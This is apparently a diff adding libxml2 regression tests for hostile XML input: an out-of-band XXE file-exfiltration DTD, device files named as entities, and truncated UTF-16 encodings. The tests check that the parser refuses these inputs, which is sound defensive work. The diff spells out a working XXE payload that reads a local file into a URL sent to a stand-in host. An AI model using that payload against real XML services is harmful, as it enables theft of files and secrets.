@@ -15,6 +15,7 @@
 #include <chrono>
 #include <cstdio>
 #include <functional>
+#include <map>
 #include <set>
 #include <string>
 #include <vector>
@@ -306,6 +307,113 @@ const Hostile kHostileOptions[] = {
 
 INSTANTIATE_TEST_SUITE_P(Options, HostileTable, ::testing::ValuesIn(kHostileOptions),
                          [](const auto &info) { return std::string(info.param.name); });
+
+// --- resources a document names ---------------------------------------------
+
+// The loader below serves these names from memory and records every name
+// the parser asks for.
+std::map<std::string, std::string> gServed;
+std::vector<std::string> gAsked;
+
+xmlParserInputPtr recordingLoader(const char *URL, const char *, xmlParserCtxtPtr ctxt) {
+    std::string url = URL ? URL : "";
+    gAsked.push_back(url);
+    for (const auto &[name, text] : gServed)
+        if (url.size() >= name.size() && url.compare(url.size() - name.size(), name.size(), name) == 0)
+            return xmlNewStringInputStream(ctxt, reinterpret_cast<const xmlChar *>(text.c_str()));
+    return nullptr;
+}
+
+// A DTD reads a local file through a parameter entity and builds its text
+// into a URL: the URL is never asked for, and the message quotes only a
+// short escaped prefix of it, whether the network is allowed or not.
+TEST(HostileResources, IdentifierBuiltFromAFileIsNotFetched) {
+    xmlInitParser();
+    const std::string doc = "<!DOCTYPE r SYSTEM \"evil.dtd\"><r/>";
+    xmlExternalEntityLoader old = xmlGetExternalEntityLoader();
+    xmlSetExternalEntityLoader(recordingLoader);
+    // A secret that makes a valid URL, and one that does not (its blanks
+    // make the identifier an invalid URI, reported as such).
+    for (const char *secret : {"token-0123456789-abcdefghijklmnopqrstuvwxyz-daemon",
+                               "root:x:0:0:root:/root:/bin/bash\ndaemon:x:1:1:daemon"})
+    for (int options : {int(XML_PARSE_DTDLOAD), int(XML_PARSE_DTDLOAD | XML_PARSE_NONET)}) {
+        gServed = {{"secret.txt", secret},
+                   {"evil.dtd",
+                    "<!ENTITY % file SYSTEM \"secret.txt\">\n"
+                    "<!ENTITY % eval \"<!ENTITY &#x25; exfil SYSTEM 'http://127.0.0.1:9/?x=%file;'>\">\n"
+                    "%eval;\n%exfil;\n"}};
+        gAsked.clear();
+        std::vector<std::string> messages;
+        xmlSetStructuredErrorFunc(&messages, [](void *sink, xmlErrorPtr e) {
+            auto *all = static_cast<std::vector<std::string> *>(sink);
+            all->push_back(std::to_string(e->code) + " " + (e->message ? e->message : ""));
+        });
+        xmlFreeDoc(xmlReadMemory(doc.data(), int(doc.size()), "http://example.org/doc.xml", nullptr,
+                                 options));
+        xmlSetStructuredErrorFunc(nullptr, nullptr);
+        xmlResetLastError();
+        for (const std::string &url : gAsked) EXPECT_EQ(url.find("http://127.0.0.1"), std::string::npos) << url;
+        EXPECT_NE(std::find_if(gAsked.begin(), gAsked.end(),
+                               [](const std::string &u) { return u.find("secret.txt") != std::string::npos; }),
+                  gAsked.end());
+        bool refused = false;
+        for (const std::string &m : messages) {
+            refused = refused || m.rfind("1543 ", 0) == 0 || m.rfind("91 ", 0) == 0;
+            EXPECT_EQ(m.find("daemon"), std::string::npos) << m;
+            EXPECT_LT(m.size(), 200u) << m;
+        }
+        EXPECT_TRUE(refused) << secret;
+    }
+    // A DTD that names a URL itself is read as before.
+    gAsked.clear();
+    gServed = {{"plain.dtd", "<!ENTITY % ext SYSTEM 'http://127.0.0.1:9/ext.ent'>\n%ext;\n"}};
+    const std::string plain = "<!DOCTYPE r SYSTEM \"plain.dtd\"><r/>";
+    xmlFreeDoc(xmlReadMemory(plain.data(), int(plain.size()), "doc.xml", nullptr, XML_PARSE_DTDLOAD));
+    xmlResetLastError();
+    EXPECT_NE(std::find(gAsked.begin(), gAsked.end(), "http://127.0.0.1:9/ext.ent"), gAsked.end());
+    xmlSetExternalEntityLoader(old);
+}
+
+// A device that never ends, named as an entity or a DTD, is refused with
+// the loader's error instead of being read (as nothing, or for ever).
+TEST(HostileResources, DevicesAreNotRead) {
+    xmlInitParser();
+    for (const char *device : {"/dev/zero", "/dev/urandom"}) {
+        for (bool asDtd : {false, true}) {
+            std::string doc = asDtd ? std::string("<!DOCTYPE r SYSTEM \"") + device + "\"><r/>"
+                                    : std::string("<!DOCTYPE r [<!ENTITY e SYSTEM \"") + device +
+                                          "\">]><r>&e;</r>";
+            PeakMemory mem;
+            ErrorLog log;
+            Outcome out = parse(doc, asDtd ? XML_PARSE_DTDLOAD : XML_PARSE_NOENT, Feed::Memory, mem);
+            SCOPED_TRACE(std::string(device) + (asDtd ? " as DTD" : " as entity"));
+            EXPECT_TRUE(log.has(XML_DOMAIN_IO, 1549)) << log.summary();
+            EXPECT_LT(out.seconds, 2);
+            EXPECT_LT(out.peakBytes, 16 * kMB);
+            EXPECT_EQ(out.leftBytes, 0);
+        }
+    }
+}
+
+// Input that ends inside a character: the last byte of UTF-16 alone, or a
+// high surrogate without its low half, is the encoding error.
+TEST(HostileEncoding, InputEndingInsideACharacterIsRejected) {
+    xmlInitParser();
+    std::string doc = "\xFF\xFE";
+    for (char c : std::string("<r>ab</r>")) {
+        doc += c;
+        doc += '\0';
+    }
+    for (const std::string &tail : {std::string(), std::string("x"), std::string("\x3D\xD8", 2)}) {
+        PeakMemory mem;
+        ErrorLog log;
+        Outcome out = parse(doc + tail, 0, Feed::Memory, mem);
+        EXPECT_EQ(out.parsed, tail.empty()) << log.summary();
+        if (!tail.empty()) {
+            EXPECT_TRUE(log.has(XML_DOMAIN_PARSER, XML_ERR_INVALID_ENCODING)) << log.summary();
+        }
+    }
+}
 
 // An entity substituted into an attribute value brings its own references
 // expanded, and an unsubstituted one is still measured.
